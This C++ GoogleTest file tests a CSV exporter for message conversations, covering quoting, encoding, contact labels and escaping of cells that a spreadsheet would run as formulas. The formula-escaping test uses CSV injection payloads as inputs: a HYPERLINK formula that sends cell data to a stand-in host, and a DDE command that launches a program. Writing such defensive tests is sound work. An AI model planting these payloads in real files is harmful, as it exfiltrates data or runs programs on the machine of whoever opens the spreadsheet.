#include "contacts/contact_lookup.h"
#include "export_fixture.h"
#include "exporter/csv_export.h"

#include <gtest/gtest.h>

namespace qb {
namespace {

using test::apple_ns;

TEST(ExportCsv, RowsQuotingNotesAndSpreadsheetEncoding) {
    test::ConversationFixture f;
    f.add(QStringLiteral("Hello, \"friend\"\nsecond line \U0001F600"), apple_ns(2024, 3, 5, 16, 7, 12), false,
          f.ann, QStringLiteral("subjects are not in the table"));
    f.add(QStringLiteral("sent"), apple_ns(2024, 7, 4, 9, 0, 0), true, f.ann);
    f.add_spec({.handle_id = f.bob,
                .associated_message_type = 2000,
                .balloon_bundle_id = QStringLiteral("com.apple.messages.URLBalloonProvider")});
    const auto messages = f.messages();
    const auto kept = filter_messages(messages, f.open());

    ContactLookup contacts;
    contacts.add(QStringLiteral("+15551230001"), QStringLiteral("Ann \u00c9lise"));
    const QString path = f.home.file(QStringLiteral("conversation.csv"));
    test::write_file(path, "an older file");
    export_csv(path, kept, &contacts);
    const QByteArray expected =
        "\xEF\xBB\xBF"
        "DateTime,Direction,Contact,Message\r\n"
        ",Them,bob@example.com,[iMessage reaction or message-action metadata; no standalone "
        "text was stored.]\r\n"
        "2024-03-05 16:07:12 -0500,Them,Ann \xC3\x89lise (+15551230001),\"Hello, \"\"friend\"\"\n"
        "second line \xF0\x9F\x98\x80\"\r\n"
        "2024-07-04 09:00:00 -0400,Me,Ann \xC3\x89lise (+15551230001),sent\r\n";
    EXPECT_EQ(test::read_file(path), expected);

    // Without a lookup the handle stands alone, as text: a leading "+" would make it a formula.
    export_csv(path, {kept[1]}, nullptr);
    EXPECT_TRUE(test::read_file(path).endsWith(
        "2024-03-05 16:07:12 -0500,Them,'+15551230001,\"Hello, \"\"friend\"\"\n"
        "second line \xF0\x9F\x98\x80\"\r\n"));
    EXPECT_THROW(export_csv(f.home.file(QStringLiteral("no/such/folder/x.csv")), kept, nullptr), Error);
}

// A spreadsheet runs a cell that begins like a formula when the examiner opens the file: a link, or a
// program through DDE, sent in a message. Such cells are written as text.
TEST(ExportCsv, CellsThatASpreadsheetWouldRunAreWrittenAsText) {
    const struct {
        QString text;
        QByteArray cell;
    } cases[] = {
        {QStringLiteral("=HYPERLINK(\"http://x.test/?\"&A1,\"open\")"),
         "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"open\"\")\""},
        {QStringLiteral("+cmd|' /C calc'!A0"), "'+cmd|' /C calc'!A0"},
        {QStringLiteral("-2+3"), "'-2+3"},
        {QStringLiteral("@SUM(1)"), "'@SUM(1)"},
        {QStringLiteral("a = b"), "a = b"},
        {QStringLiteral("'quoted'"), "'quoted'"},
    };
    test::ConversationFixture f;
    for (const auto& c : cases) {
        f.add(c.text, apple_ns(2024, 3, 5, 16, 7, 12), false, f.ann);
    }
    ContactLookup contacts;
    contacts.add(QStringLiteral("+15551230001"), QStringLiteral("=Mallory"));
    const QString path = f.home.file(QStringLiteral("conversation.csv"));
    const auto messages = f.messages();
    // Every row's contact cell begins with "=" here, and four of the six messages are formulas.
    EXPECT_EQ(export_csv(path, filter_messages(messages, f.open()), &contacts), 6 + 4);
    const QList<QByteArray> rows = test::read_file(path).split('\n');
    ASSERT_EQ(rows.size(), 8);
    for (size_t i = 0; i < std::size(cases); ++i) {
        EXPECT_EQ(rows[static_cast<qsizetype>(i) + 1],
                  "2024-03-05 16:07:12 -0500,Them,'=Mallory (+15551230001)," + cases[i].cell + '\r')
            << cases[i].text.toStdString();
    }
    // A tab or a carriage return in front makes a formula too; a space does not.
    EXPECT_EQ(_spreadsheet_text(QStringLiteral("\t=1")), QStringLiteral("'\t=1"));
    EXPECT_EQ(_spreadsheet_text(QStringLiteral("\r=1")), QStringLiteral("'\r=1"));
    EXPECT_EQ(_spreadsheet_text(QStringLiteral(" =1")), QStringLiteral(" =1"));
    EXPECT_EQ(_spreadsheet_text(QString()), QString());
    EXPECT_EQ(
        _spreadsheet_note(13),
        QStringLiteral("13 cell(s) of conversation.csv began with =, +, - or @ and were written with an "
                       "apostrophe in front, so that a spreadsheet shows them as text instead of "
                       "running them as formulas; the HTML transcript keeps the exact text."));
}

} // namespace
} // namespace qb
